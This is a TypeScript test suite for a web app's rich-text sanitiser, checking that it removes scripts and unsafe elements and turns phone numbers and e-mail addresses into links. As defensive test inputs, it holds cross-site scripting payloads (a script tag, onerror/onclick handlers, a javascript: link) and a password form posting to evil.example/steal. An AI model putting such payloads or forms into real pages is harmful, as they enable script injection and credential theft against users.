/*
 * Checks the rich text conversion by comparing the markup it produces with exact strings. Most
 * cases go through `shown`, which serialises the fragment from a detached element. The script
 * cases put the result into the live page and click it, so that anything left executable would set
 * `window.ran`. Together they cover what is removed, what becomes a contact link and what must
 * pass through unchanged.
 */
import { richTextFragment } from './rich-text';

/** The fragment as markup, the way it would stand in the page. */
function shown(markup: unknown): string {
  const host = document.createElement('div');
  host.append(richTextFragment(markup));
  return host.innerHTML;
}

describe('the service\'s rich text', () => {
  // Without this, a flag set by one case would also fail the cases after it.
  afterEach(() => delete (window as { ran?: unknown }).ran);

  it.each([
    ['a script', '<p>Hi</p><script>window.ran = 1</script>', '<p>Hi</p>'],
    ['an event attribute', '<img src="x.png" onerror="window.ran = 1"><b onclick="window.ran = 1">b</b>', '<img src="x.png" alt=""><b>b</b>'],
    ['a javascript: link', '<a href="javascript:window.ran=1">go</a>', '<a>go</a>'],
    ['a relative link', '<a href="/tabs">go</a>', '<a>go</a>'],
    ['an iframe', '<iframe src="https://example.org"></iframe><p>x</p>', '<p>x</p>'],
  ])('keeps the text and drops %s', (_, markup, expected) => {
    // The host joins the live document so that surviving handlers get a real chance to run, and it
    // leaves again before the assertions, so a failing case leaves no markup behind for the next.
    const host = document.createElement('div');
    host.append(richTextFragment(markup));
    document.body.append(host);
    host.querySelectorAll('b, a').forEach((el) => (el as HTMLElement).click());
    host.remove();
    expect(host.innerHTML).toBe(expected);
    expect((window as { ran?: unknown }).ran).toBeUndefined();
  });

  it.each([
    ['a number with its country code', 'Call +966 11 467 0000 now', '<a href="tel:+966114670000" dir="ltr">+966 11 467 0000</a>'],
    ['a local number with dashes', 'Call 011-467-0000.', '<a href="tel:0114670000" dir="ltr">011-467-0000</a>'],
    ['a run of digits', 'هاتف 920012345', '<a href="tel:920012345" dir="ltr">920012345</a>'],
    ['Arabic-Indic digits', 'اتصل ٠٥٠١٢٣٤٥٦٧', '<a href="tel:0501234567" dir="ltr">٠٥٠١٢٣٤٥٦٧</a>'],
    ['an e-mail address', 'Write to help@tavelin.example.', '<a href="mailto:help@tavelin.example">help@tavelin.example</a>'],
  ])('links %s', (_, text, link) => {
    // The visible text keeps its own digits and separators; only the address is normalised. The
    // nine digits of 920012345 qualify without a leading + or 0 because nothing separates them.
    expect(shown(`<p>${text}</p>`)).toContain(link);
  });

  // The date and the amount both have eight digits and do match the number pattern, but they are
  // separated and start with neither + nor 0. `1234` is below the minimum of seven digits, and
  // `1234567` follows a letter.
  it.each([
    ['a date', 'Since 2024-01-01'],
    ['a grouped amount', 'Over 10 000 000 patients'],
    ['a short number', 'Room 1234'],
    ['a number inside a word', 'Ref AB1234567'],
  ])('leaves %s as text', (_, text) => {
    expect(shown(`<p>${text}</p>`)).toBe(`<p>${text}</p>`);
  });

  // The e-mail alternative comes first in the pattern and takes the whole address, digits
  // included. The 0500000000 would qualify as a number, but text already inside a link is not
  // visited.
  it('links only the address of an e-mail that holds digits, and keeps what the service linked itself', () => {
    const html = shown('<p>u0501234567@mail.example or <a href="tel:+966500000000">our line 0500000000</a></p>');
    expect(html).toBe(
      '<p><a href="mailto:u0501234567@mail.example">u0501234567@mail.example</a> or <a href="tel:+966500000000">our line 0500000000</a></p>',
    );
  });

  // The word on the button survives its tag, whereas the content of SVG, MathML and style elements
  // goes with them. A data: address has an opaque origin, so it counts as foreign like the
  // tracker's.
  it.each([
    ['a form with a password field', '<form action="https://evil.example/steal"><p>Sign in</p><input type="password" name="p"><button>Go</button></form>', '<p>Sign in</p>Go'],
    ['an input alone', '<p>Name <input value="x"></p>', '<p>Name </p>'],
    ['an SVG', '<svg><a href="https://evil.example"><text>tap</text></a></svg><p>x</p>', '<p>x</p>'],
    ['MathML', '<math><mi>x</mi></math><p>y</p>', '<p>y</p>'],
    ['a style element and attribute', '<style>p{display:none}</style><p style="color:red">z</p>', '<p>z</p>'],
    ['a picture from another origin', '<img src="https://tracker.example/a.png"><img src="data:image/png;base64,AAAA"><p>w</p>', '<p>w</p>'],
  ])('keeps only what a text page is made of: drops %s', (_, markup, expected) => {
    const html = shown(markup);
    expect(html).toBe(expected);
    // Holds for every row whatever its expected markup says, so a row added with a wrong
    // expectation still cannot let these through.
    expect(html).not.toMatch(/<(form|input|button|svg|math|style)\b|style=/);
  });

  // The sample is written exactly as a browser serialises it, because input and output are
  // compared as one string. The logo's relative path resolves to the page's own origin, so it
  // stays.
  it('keeps headings, lists, emphasis, line breaks and pictures of the app', () => {
    const page = '<h3>Title</h3><ul><li><strong>a</strong></li></ul><ol><li><em>b</em><br>c</li></ol><img src="assets/imgs/logo.png" alt="Logo">';
    expect(shown(page)).toBe(page);
  });

  it('keeps the description of a picture and marks one without as decoration', () => {
    expect(shown('<img src="a.png" alt="Our clinic"><img src="b.png">')).toBe('<img src="a.png" alt="Our clinic"><img src="b.png" alt="">');
  });

  // Attributes serialise in the order they were set, so this string also depends on `target` being
  // set before `rel`.
  it('opens web links outside the app', () => {
    expect(shown('<a href="https://example.org">site</a>')).toBe('<a href="https://example.org" target="_blank" rel="noopener noreferrer">site</a>');
  });

  // Anything but a string is treated as empty text, so 42 is not shown as "42".
  it.each([[undefined], [null], [42], ['']])('shows nothing for %s', (value) => {
    expect(shown(value)).toBe('');
  });
});
